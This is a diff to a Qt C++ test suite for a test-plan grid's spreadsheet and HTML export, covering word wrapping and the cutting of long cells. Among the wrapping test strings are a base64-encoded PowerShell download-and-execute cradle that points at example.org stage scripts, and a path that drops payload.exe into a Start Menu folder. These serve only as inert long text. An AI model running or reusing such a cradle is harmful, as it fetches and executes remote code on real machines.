@@ -16,6 +16,7 @@
 #include <QLabel>
 #include <QPointer>
 #include <QTabWidget>
+#include <QTextLayout>
 #include <QTableView>
 #include <QTemporaryDir>
 #include <QToolButton>
@@ -65,6 +66,7 @@ struct TestRow
     QString color = QStringLiteral("#A6CAF0");
     QString plan = PlanId;
     QString description = QString();
+    QString implementation = QString();
 };
 
 void insertTest(Fixture &db, const TestRow &t)
@@ -76,7 +78,7 @@ void insertTest(Fixture &db, const TestRow &t)
                                 t.name.isNull() ? QStringLiteral("Test ") + n : t.name,
                                 t.description.isNull() ? QStringLiteral("Description ") + n : t.description,
                                 QStringLiteral("Framework ") + n,
-                                QStringLiteral("Implementation ") + n,
+                                t.implementation.isNull() ? QStringLiteral("Implementation ") + n : t.implementation,
                                 QStringLiteral("Result ") + n,
                                 QStringLiteral("IOC ") + n,
                                 QStringLiteral("Lessons ") + n,
@@ -138,6 +140,12 @@ struct Program : testsupport::Program
         click("BitBtnRefreshSpreadsheet");
     }
     void click(const char *button) { QTest::mouseClick(find<QToolButton>(button), Qt::LeftButton); }
+    // An export through its button, to `path` as typed in the save dialog.
+    void exportTo(ScriptedPlatform &platform, const QString &button, const QString &path)
+    {
+        platform.answerSave(path);
+        click(button.toLatin1().constData());
+    }
     void showGrid()
     {
         main->show();
@@ -351,6 +359,47 @@ struct HtmlPage
     QList<QList<HtmlCell>> rows;
 };
 
+// A text of `length` characters: numbered words between blanks.
+QString wordsOfLength(qsizetype length)
+{
+    QString text;
+    text.reserve(length + 16);
+    for (int n = 0; text.size() < length; ++n)
+        text += QStringLiteral("word%1 ").arg(n % 1000);
+    text.truncate(length);
+    return text;
+}
+
+// The text as a workbook cell or the page holds it: line feeds only.
+QString withLineFeeds(QString text)
+{
+    return text.replace(QStringLiteral("\r\n"), QStringLiteral("\n"));
+}
+
+// The grid's font as laid out in a workbook: pixels at 96 per inch.
+struct WorkbookFont
+{
+    WorkbookFont() : font(QStringLiteral("MS Sans Serif")), device(1, 1, QImage::Format_RGB32)
+    {
+        font.setPointSize(8);
+        device.setDotsPerMeterX(qRound(96 / 0.0254));
+        device.setDotsPerMeterY(qRound(96 / 0.0254));
+    }
+    // The text laid out on one line: its width and its height in pixels,
+    // whatever fonts draw its characters.
+    QSizeF oneLine(const QString &text)
+    {
+        QTextLayout layout(text, font, &device);
+        layout.beginLayout();
+        QTextLine line = layout.createLine();
+        line.setLineWidth(1e9);
+        layout.endLayout();
+        return {line.naturalTextWidth(), line.height()};
+    }
+    QFont font;
+    QImage device;
+};
+
 void writeFile(const QString &path, const QByteArray &bytes)
 {
     QFile file(path);
@@ -399,6 +448,10 @@ private slots:
     void workbookReadBack();
     void workbookRowsShowEveryLine_data();
     void workbookRowsShowEveryLine();
+    void workbookRowsBreakWordsAsTheSpreadsheetDoes_data();
+    void workbookRowsBreakWordsAsTheSpreadsheetDoes();
+    void longTextsCutOnlyInTheWorkbook_data();
+    void longTextsCutOnlyInTheWorkbook();
     void pageReadBack();
     void failedExportKeepsExistingFile_data();
     void failedExportKeepsExistingFile();
@@ -973,8 +1026,7 @@ void TestGrid::workbookReadBack()
     p.options->toggle(10); // Order No. shown
 
     const QString path = dir.filePath(QStringLiteral("plan.xlsx"));
-    platform.answerSave(path);
-    p.click("BitBtnExportGridToExcel");
+    p.exportTo(platform, QStringLiteral("BitBtnExportGridToExcel"), path);
     QVERIFY(platform.errors.isEmpty());
 
     const Workbook book(path);
@@ -1053,8 +1105,7 @@ void TestGrid::workbookRowsShowEveryLine()
     p.options->toggle(4); // Tags shown
 
     const QString path = dir.filePath(QStringLiteral("plan.xlsx"));
-    platform.answerSave(path);
-    p.click("BitBtnExportGridToExcel");
+    p.exportTo(platform, QStringLiteral("BitBtnExportGridToExcel"), path);
     QVERIFY(platform.errors.isEmpty());
     const Workbook book(path);
     QVERIFY(book.valid);
@@ -1083,6 +1134,227 @@ void TestGrid::workbookRowsShowEveryLine()
     QCOMPARE(book.defaultHeight, 15.0);
 }
 
+void TestGrid::workbookRowsBreakWordsAsTheSpreadsheetDoes_data()
+{
+    // A word wider than its column is broken wherever it must, as the
+    // spreadsheet breaks it; so is text of characters beyond Latin-1.
+    QTest::addColumn<QString>("text");
+    QTest::addColumn<int>("columnWidth"); // pixels; 0: the column's width at start
+    const QString hash = QStringLiteral("e3b0c44298fc1c149afbf4c8996fb92427ae41e4649b934ca495991b7852b855");
+    QString script;
+    for (int i = 0; i < 2; ++i)
+        script += QStringLiteral("IEX (New-Object Net.WebClient).DownloadString('https://example.org/stage%1.ps1'); ").arg(i);
+    const QByteArray utf16(reinterpret_cast<const char *>(script.utf16()), script.size() * 2);
+    const QString encoded = QString::fromLatin1(utf16.toBase64());
+    QTest::newRow("a hash") << hash << 0;
+    QTest::newRow("hashes, one a line") << hash + QStringLiteral("\r\n") + hash.toUpper() << 0;
+    QTest::newRow("a base64 command") << QStringLiteral("powershell.exe -NoProfile -EncodedCommand ") + encoded << 0;
+    QTest::newRow("a Windows path") << QStringLiteral("Copies ")
+                                           + QStringLiteral("C:\\ProgramData\\Microsoft\\Windows\\Start_Menu\\Programs\\").repeated(4)
+                                           + QStringLiteral("payload.exe into place.")
+                                    << 0;
+    QTest::newRow("an address") << QStringLiteral("https://example.org/downloads/") + QStringLiteral("a1b2c3d4e5f6").repeated(6)
+                                       + QStringLiteral("?token=") + QStringLiteral("Zm9vYmFy").repeated(5)
+                                << 0;
+    QTest::newRow("words") << wordsOfLength(300) << 0;
+    QTest::newRow("CJK in a narrow column")
+        << QString::fromUtf8("\xe8\xbf\x9c\xe7\xa8\x8b\xe6\x89\xa7\xe8\xa1\x8c\xe5\x91\xbd\xe4\xbb\xa4"
+                             "\xe5\xb9\xb6\xe8\xae\xb0\xe5\xbd\x95\xe7\xbb\x93\xe6\x9e\x9c").repeated(2)
+        << 70;
+    // Wider than any Latin-1 character, and so few that as many Latin-1
+    // characters would fit on one line of the column.
+    QTest::newRow("wide characters in a narrow column") << QString::fromUtf8("\xe2\x80\xb1").repeated(4) << 66;
+}
+
+void TestGrid::workbookRowsBreakWordsAsTheSpreadsheetDoes()
+{
+    QFETCH(QString, text);
+    QFETCH(int, columnWidth);
+    Fixture db(Fixture::Place::BesideProgram);
+    insertTest(db, {.n = 1, .order = "1", .description = text});
+    QTemporaryDir dir;
+    ScriptedPlatform platform;
+    Program p;
+    p.loadPlan();
+    const int column = p.column(QStringLiteral("Description"));
+    if (columnWidth > 0)
+        p.grid->setColumnWidth(column, columnWidth);
+    const int textWidth = p.grid->columnWidth(column) - 6; // less the cell's margins
+
+    const QString path = dir.filePath(QStringLiteral("plan.xlsx"));
+    p.exportTo(platform, QStringLiteral("BitBtnExportGridToExcel"), path);
+    QVERIFY(platform.errors.isEmpty());
+    const Workbook book(path);
+    QVERIFY(book.valid);
+    QCOMPARE(book.rows[1][2].text, withLineFeeds(text));
+
+    // Each line of the cell is at most the column's width: the row holds at
+    // least as many lines as the text's width (less the blanks where lines
+    // may end) needs, each as tall as the fonts that draw the text make it.
+    WorkbookFont measure;
+    int fewestLines = 0;
+    int mostLines = 0;
+    double linePixels = 0;
+    for (const QString &line : withLineFeeds(text).split(QLatin1Char('\n'))) {
+        const QSizeF one = measure.oneLine(line);
+        const double blanks = line.count(QLatin1Char(' ')) * measure.oneLine(QStringLiteral(" ")).width();
+        fewestLines += std::max(1, int(std::ceil((one.width() - blanks) / textWidth)));
+        // A line ends early only when what follows does not fit on it, so
+        // every two lines hold more than the column's width.
+        mostLines += 2 * int(std::ceil(one.width() / textWidth)) + 1;
+        linePixels = std::max(linePixels, one.height());
+    }
+    const double line = linePixels * 72 / 96;
+    const double height = book.heights[1];
+    const QString shown = QStringLiteral("%1 pt, a line %2 pt, %3 to %4 lines")
+                              .arg(height).arg(line).arg(fewestLines).arg(mostLines);
+    QVERIFY2(height >= fewestLines * line, qPrintable(shown));
+    QVERIFY2(height <= (mostLines + 1) * line + 1 || height == book.defaultHeight, qPrintable(shown));
+}
+
+void TestGrid::longTextsCutOnlyInTheWorkbook_data()
+{
+    // Tests 1, 2, ... with these descriptions and implementations (an empty
+    // text: the test's own short one); the items of the column choice
+    // toggled before the export; the lines the message lists.
+    QTest::addColumn<QString>("button");
+    QTest::addColumn<QStringList>("names");
+    QTest::addColumn<QStringList>("descriptions");
+    QTest::addColumn<QStringList>("implementations");
+    QTest::addColumn<QList<int>>("toggled");
+    QTest::addColumn<QStringList>("listed");
+    const QString xlsx = QStringLiteral("BitBtnExportGridToExcel");
+    const QString html = QStringLiteral("BitBtnExportGridToHTML");
+    const QString atLimit = wordsOfLength(32767);
+    const QString overLimit = wordsOfLength(32768);
+    const QString longer = wordsOfLength(45000);
+    QString crLf;
+    while (crLf.size() < 33000)
+        crLf += QStringLiteral("step %1\r\n").arg(crLf.size() % 97);
+    const QString pairAtLimit = QString(32766, QLatin1Char('x')) + QString::fromUtf8("\xf0\x9f\x98\x80") + QStringLiteral("after");
+
+    QTest::newRow("at the limit") << xlsx << QStringList{} << QStringList{atLimit} << QStringList{} << QList<int>{}
+                                  << QStringList{};
+    QTest::newRow("one character over") << xlsx << QStringList{} << QStringList{overLimit} << QStringList{}
+                                        << QList<int>{} << QStringList{"\"Test 1\": Description"};
+    QTest::newRow("CR LF is one line break") << xlsx << QStringList{} << QStringList{crLf} << QStringList{} << QList<int>{}
+                                             << QStringList{};
+    QTest::newRow("a surrogate pair at the limit")
+        << xlsx << QStringList{} << QStringList{pairAtLimit} << QStringList{} << QList<int>{}
+        << QStringList{"\"Test 1\": Description"};
+    QTest::newRow("cells of two tests, two columns")
+        << xlsx << QStringList{"first", "second", "third"} << QStringList{longer, "", ""}
+        << QStringList{longer, "", longer} << QList<int>{}
+        << QStringList{"\"first\": Description, Implementation", "\"third\": Implementation"};
+    QTest::newRow("a long name") << xlsx << QStringList{QString(40000, QLatin1Char('N'))} << QStringList{}
+                                 << QStringList{} << QList<int>{}
+                                 << QStringList{QLatin1Char('"') + QString(57, QLatin1Char('N')) + QStringLiteral("...\": Name")};
+    QTest::newRow("a hidden column is not written") << xlsx << QStringList{} << QStringList{longer} << QStringList{}
+                                                    << QList<int>{1} << QStringList{};
+    QStringList twelve(12, longer);
+    QStringList listed;
+    for (int n = 1; n <= 10; ++n)
+        listed << QStringLiteral("\"Test %1\": Description").arg(n);
+    listed << QStringLiteral("and 2 more tests");
+    QTest::newRow("twelve tests") << xlsx << QStringList{} << twelve << QStringList{} << QList<int>{} << listed;
+    QTest::newRow("the page keeps every text whole")
+        << html << QStringList{QString(40000, QLatin1Char('N'))} << QStringList{longer + crLf} << QStringList{pairAtLimit}
+        << QList<int>{} << QStringList{};
+}
+
+void TestGrid::longTextsCutOnlyInTheWorkbook()
+{
+    QFETCH(QString, button);
+    QFETCH(QStringList, names);
+    QFETCH(QStringList, descriptions);
+    QFETCH(QStringList, implementations);
+    QFETCH(QList<int>, toggled);
+    QFETCH(QStringList, listed);
+    Fixture db(Fixture::Place::BesideProgram);
+    const qsizetype tests = std::max({names.size(), descriptions.size(), implementations.size()});
+    QList<QStringList> written; // name, description, implementation of each test as the grid shows them
+    for (int n = 1; n <= tests; ++n) {
+        const QString name = names.value(n - 1);
+        const QString description = descriptions.value(n - 1);
+        const QString implementation = implementations.value(n - 1);
+        TestRow row{.n = n, .order = QString::number(n)};
+        if (!name.isEmpty())
+            row.name = name;
+        if (!description.isEmpty())
+            row.description = description;
+        if (!implementation.isEmpty())
+            row.implementation = implementation;
+        insertTest(db, row);
+        written << QStringList{name.isEmpty() ? QStringLiteral("Test %1").arg(n) : name,
+                               description.isEmpty() ? QStringLiteral("Description %1").arg(n) : description,
+                               implementation.isEmpty() ? QStringLiteral("Implementation %1").arg(n) : implementation};
+    }
+    QTemporaryDir dir;
+    ScriptedPlatform platform;
+    Program p;
+    p.loadPlan();
+    for (const int item : toggled)
+        p.options->toggle(item);
+    const bool workbook = button.endsWith(QLatin1String("Excel"));
+    const QString path = dir.filePath(workbook ? QStringLiteral("plan.xlsx") : QStringLiteral("plan.html"));
+    p.exportTo(platform, button, path);
+    QVERIFY(platform.errors.isEmpty());
+
+    // The file is written whatever was cut; one message lists what was.
+    if (listed.isEmpty()) {
+        QCOMPARE(platform.messages, QStringList{});
+    } else {
+        QCOMPARE(platform.messages.size(), 1);
+        const QString message = platform.messages[0];
+        QVERIFY2(message.contains(QLatin1String("32767")), qPrintable(message));
+        const QStringList lines = message.split(QLatin1Char('\n'));
+        for (const QString &line : listed)
+            QVERIFY2(lines.contains(line), qPrintable(message.left(2000)));
+        // No other test is named.
+        const auto named = [](const QStringList &texts) {
+            return std::count_if(texts.begin(), texts.end(), [](const QString &t) { return t.startsWith(QLatin1Char('"')); });
+        };
+        QCOMPARE(named(lines), named(listed));
+    }
+
+    const QStringList captions = p.shownCaptions();
+    const QStringList checked = {"Name", "Description", "Implementation"}; // as in `written`
+    if (!workbook) {
+        const HtmlPage page(path);
+        QVERIFY(page.wellFormed);
+        QCOMPARE(page.rows.size(), tests);
+        for (int r = 0; r < tests; ++r)
+            for (int c = 0; c < 3; ++c)
+                QVERIFY2(page.rows[r][captions.indexOf(checked[c])].text == withLineFeeds(written[r][c]),
+                         qPrintable(QStringLiteral("test %1, column %2").arg(r + 1).arg(c)));
+        return;
+    }
+    const Workbook book(path);
+    QVERIFY(book.valid);
+    QCOMPARE(book.rows.size(), tests + 1);
+    for (int r = 0; r < tests; ++r) {
+        for (int c = 0; c < 3; ++c) {
+            const int column = captions.indexOf(checked[c]);
+            if (column < 0)
+                continue;
+            // As the grid shows it when it fits; else cut at the limit,
+            // never between the two halves of a character.
+            const QString whole = withLineFeeds(written[r][c]);
+            const QString cell = book.rows[r + 1][column].text;
+            const QString where = QStringLiteral("test %1, %2: %3 of %4 characters")
+                                      .arg(r + 1).arg(captions[column]).arg(cell.size()).arg(whole.size());
+            if (whole.size() <= 32767) {
+                QVERIFY2(cell == whole, qPrintable(where));
+            } else {
+                QVERIFY2(whole.startsWith(cell), qPrintable(where));
+                QVERIFY2(cell.size() == 32767 || (cell.size() == 32766 && whole.at(32766).isHighSurrogate()),
+                         qPrintable(where));
+                QVERIFY(!cell.back().isHighSurrogate());
+            }
+        }
+    }
+}
+
 void TestGrid::pageReadBack()
 {
     Fixture db(Fixture::Place::BesideProgram);
@@ -1100,8 +1372,7 @@ void TestGrid::pageReadBack()
     p.options->toggle(4); // Tags shown
 
     const QString path = dir.filePath(QStringLiteral("plan.html"));
-    platform.answerSave(path);
-    p.click("BitBtnExportGridToHTML");
+    p.exportTo(platform, QStringLiteral("BitBtnExportGridToHTML"), path);
     QVERIFY(platform.errors.isEmpty());
 
     const HtmlPage page(path);
